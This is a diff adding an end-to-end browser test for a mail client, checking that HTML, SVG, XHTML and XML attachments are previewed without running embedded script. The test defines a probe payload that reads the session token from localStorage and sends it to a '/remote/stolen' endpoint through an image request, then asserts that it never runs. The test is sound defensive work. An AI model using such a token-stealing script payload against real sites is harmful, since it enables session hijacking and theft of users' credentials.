@@ -1,0 +1,73 @@
+// Content from outside in Chromium: attachments whose type would run script,
+// and whatever a probe of theirs would try (run as the page, read the key,
+// send it out) never happens.
+import { afterAll, beforeAll, beforeEach, describe, expect, inject, it } from "vitest";
+import { DEMO_KEY } from "./backend.ts";
+import { DESKTOP, openSession, resetBackend, signIn, type Page, type Session } from "./browser.ts";
+
+const baseUrl = inject("baseUrl");
+
+async function backend<T>(path: string, init: RequestInit = {}): Promise<T> {
+  const answer = await fetch(baseUrl + path, { ...init, headers: { Authorization: `Bearer ${DEMO_KEY}`, "Content-Type": "application/json" } });
+  if (!answer.ok) throw new Error(`${path}: ${answer.status}`);
+  return (answer.status === 204 ? undefined : await answer.json()) as T;
+}
+
+/** A script that, if it ever ran, would mark the page and send the key to the sender's server. */
+const PROBE = `<script>
+  try { parent.__probeRan = (parent.__probeRan || 0) + 1; } catch (e) {}
+  window.__probeRan = 1;
+  new Image().src = "${baseUrl}/remote/stolen?key=" + encodeURIComponent(localStorage.getItem("kestrova_token"));
+</script><p>Счёт</p>`;
+
+interface ProbeState {
+  ran: unknown;
+  remote: string[];
+}
+
+async function probeState(page: Page): Promise<ProbeState> {
+  const ran = await page.evaluate(() => (window as unknown as { __probeRan?: number }).__probeRan ?? null);
+  return { ran, remote: await backend<string[]>("/api/__test/remote-requests") };
+}
+
+describe("hostile content", () => {
+  let session: Session;
+  let page: Page;
+  beforeAll(async () => {
+    session = await openSession(DESKTOP);
+    page = await session.context.newPage();
+    await resetBackend(baseUrl);
+    await signIn(page, baseUrl);
+  });
+  afterAll(() => session.close());
+  beforeEach(() => resetBackend(baseUrl));
+
+  it.each([
+    ["Счёт.pdf", "text/html", "pdf"],
+    ["Счёт.pdf", "image/svg+xml", "pdf"],
+    ["Счёт.pdf", "application/xhtml+xml", "pdf"],
+    ["заметка.html", "text/html", "text"],
+    ["данные.xml", "text/xml", "text"],
+  ])("previews %s sent as %s without running its script (%s)", async (filename, type, kind) => {
+    const letter = await backend<{ id: string }>("/api/__test/letters", {
+      method: "POST",
+      body: JSON.stringify({ subject: "Счёт на оплату", files: [{ filename, content_type: type, text: PROBE }] }),
+    });
+    await page.goto(`${baseUrl}/mail/${letter.id}`);
+    await page.getByRole("button", { name: new RegExp(`^${filename.replace(".", "\\.")}`) }).click();
+    const body = page.getByRole("dialog", { name: filename }).locator(`.attachment-preview-body.${kind}`);
+    await body.waitFor();
+    if (kind === "pdf") {
+      const address = await body.locator("iframe").getAttribute("src");
+      expect(address).toMatch(/^blob:/);
+      // The frame's document is whatever the address holds: a PDF, never the server's type.
+      expect(await page.evaluate(async (source) => (await (await fetch(source)).blob()).type, address!)).toBe("application/pdf");
+      const frame = page.frames().find((candidate) => candidate.url() === address);
+      await frame?.waitForLoadState("load");
+    } else {
+      await body.locator("pre").getByText("localStorage.getItem", { exact: false }).waitFor();
+    }
+    expect(await probeState(page)).toEqual({ ran: null, remote: [] });
+    await page.keyboard.press("Escape");
+  });
+});
